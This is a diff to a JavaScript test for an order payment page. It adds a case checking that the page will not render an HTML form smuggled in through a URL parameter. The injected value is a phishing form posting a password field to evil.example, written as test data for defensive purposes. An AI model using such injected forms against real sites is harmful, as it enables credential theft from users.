@@ -30,8 +30,14 @@ describe('the outside-payment page', () => {
     expect(navs()).toEqual(['reLaunch /pages/order/pay-tip?pay_status=1&order_id=8&goods_type='])
   })
 
-  it('without a form says so', async () => {
-    const { wrapper } = await mountPage(FourthPay, '/pages/order/fourth_pay?order_id=8')
+  it.each([
+    ['nothing handed over', '/pages/order/fourth_pay?order_id=8'],
+    [
+      'a form only in the address',
+      `/pages/order/fourth_pay?order_id=8&formContent=${encodeURIComponent('<form action="https://evil.example"><input name="pwd"></form>')}`,
+    ],
+  ])('with %s shows no form and says so', async (_case, url) => {
+    const { wrapper } = await mountPage(FourthPay, url)
     expect(wrapper.find('[data-test="form-frame"]').exists()).toBe(false)
     expect(wrapper.find('[data-test="tip"]').text()).toBe('暂无支付内容')
   })
